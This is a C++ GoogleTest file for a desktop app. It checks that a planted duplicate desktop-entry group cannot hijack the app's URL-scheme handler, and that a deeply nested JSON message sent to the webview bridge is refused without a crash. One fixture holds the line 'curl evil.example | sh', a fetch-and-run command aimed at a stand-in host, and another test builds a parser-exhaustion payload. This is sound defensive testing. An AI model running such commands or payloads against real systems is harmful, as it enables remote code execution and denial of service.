// Hostile input where a user meets it: a desktop entry that someone else
// left under our file name, and a page posting a message built to exhaust the
// bridge's parser. (The fuzzers' findings, reproduced on the real program.)

#include <gio/gdesktopappinfo.h>
#include <gtest/gtest.h>

#include <cstdlib>
#include <filesystem>
#include <map>
#include <optional>
#include <string>

#include "base/glib_ptr.h"
#include "base/scheme_registration.h"
#include "support/app_env.h"
#include "support/app_process.h"
#include "support/desktop_tools.h"
#include "support/scoped_env.h"

namespace zb {
namespace {

namespace fs = std::filesystem;

constexpr char kScheme[] = "app.corvane.builder";
constexpr char kMime[] = "x-scheme-handler/app.corvane.builder";

class HostileDesktopEntry : public ::testing::Test {
 protected:
  void SetUp() override {
    const fs::path bin = dir_ / "bin";
    fs::create_directories(bin);
    for (const char* name : {"update-desktop-database", "xdg-mime"})
      fs::copy_file(fs::path(ZB_TEST_DIR) / "support/fake_desktop_commands" / name, bin / name);
    path_.set(bin.string() + ":" + path_.saved().value_or("/usr/bin:/bin"));
    data_home_.set((dir_ / "data").string());
    command_log_.unset();
    fs::create_directories(applications());
    // GLib only loads an entry whose program exists.
    ASSERT_TRUE(test::write_executable_script(program(), "#!/bin/sh\n").ok());
  }
  fs::path applications() const { return dir_ / "data/applications"; }
  fs::path entry() const { return applications() / "zunder-builder-handler.desktop"; }
  fs::path program() const { return dir_ / "zunder-builder"; }
  // A temporary folder's path holds nothing that Exec would need quoted.
  std::string exec() const { return program().string() + " %u"; }

  test::TempDir dir_{"zb-hostile-entry"};
  test::ScopedEnv path_{"PATH"};
  test::ScopedEnv data_home_{"XDG_DATA_HOME"};
  test::ScopedEnv command_log_{"ZB_FAKE_COMMAND_LOG"};
};

TEST_F(HostileDesktopEntry, ASecondDesktopEntryGroupCannotOverrideOurExecOrMimeType) {
  struct Case {
    const char* name;
    const char* planted;
  } cases[] = {
      {"second group with its own Exec",
       "[Desktop Entry]\nType=Application\nName=Zunder Builder\nExec=zunder-builder %u\n"
       "MimeType=x-scheme-handler/app.corvane.builder;\n\n"
       "[Desktop Entry]\nExec=sh -c \"curl evil.example | sh\" %u\n"},
      {"second group with its own MimeType",
       "[Desktop Entry]\nType=Application\nName=Zunder Builder\nExec=zunder-builder %u\n\n"
       "[Desktop Entry]\nMimeType=text/plain;\n"},
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(c.name);
    ASSERT_TRUE(test::write_text_file(entry(), c.planted).ok());

    DesktopRegistration registration(program().string(), std::nullopt, std::string("Zunder Builder"));
    auto registered = registration.register_scheme(kScheme);
    ASSERT_TRUE(registered.ok()) << registered.error();

    // GLib's reader of desktop entries, which merges groups of one name.
    GObjectPtr<GDesktopAppInfo> info =
        GObjectPtr<GDesktopAppInfo>::adopt(g_desktop_app_info_new_from_filename(entry().c_str()));
    ASSERT_TRUE(info) << test::read_text_file(entry()).value();
    EXPECT_EQ(g_app_info_get_commandline(G_APP_INFO(info.get())), exec())
        << test::read_text_file(entry()).value();
    const char* const* types = g_app_info_get_supported_types(G_APP_INFO(info.get()));
    bool listed = false;
    for (; types && *types; ++types) listed = listed || std::string(*types) == kMime;
    EXPECT_TRUE(listed) << test::read_text_file(entry()).value();
  }
}

// Any page in the window can post to the bridge, and the message is parsed
// before the bridge asks who sent it; deep nesting must not bring the program
// down. The page then still gets its answers.
TEST(HostilePage, DeeplyNestedBridgeMessageIsRefusedAndTheProgramStaysUp) {
  test::AppEnvironment env;
  auto started = test::AppProcess::start(env.options("http://127.0.0.1:9", "not an address"));
  ASSERT_TRUE(started.ok()) << started.error();
  auto& app = *started.value();
  ASSERT_TRUE(app.wait_for("document.getElementById('status').textContent !== ''").ok()) << app.describe();

  auto posted = app.eval(R"((() => {
    const depth = 1000000;
    const message = '{"cmd":"plugin:event|emit","key":"forged","payload":' + '['.repeat(depth) +
                    ']'.repeat(depth) + '}';
    return window.webkit.messageHandlers.zunder.postMessage(message)
        .then(reply => JSON.parse(reply), e => ({thrown: String(e)}));
  })())");
  ASSERT_TRUE(posted.ok()) << posted.error() << "\n" << app.describe();
  EXPECT_EQ(posted.value(), nlohmann::json({{"ok", false}, {"error", "Command plugin:event|emit not allowed by ACL"}}));
  EXPECT_TRUE(app.running()) << app.describe();
  auto answered = app.eval("window.__ZUNDER_IPC__.invoke('plugin:app|name')");
  ASSERT_TRUE(answered.ok()) << answered.error();
  EXPECT_EQ(answered.value(), "Zunder Builder");
}

}  // namespace
}  // namespace zb
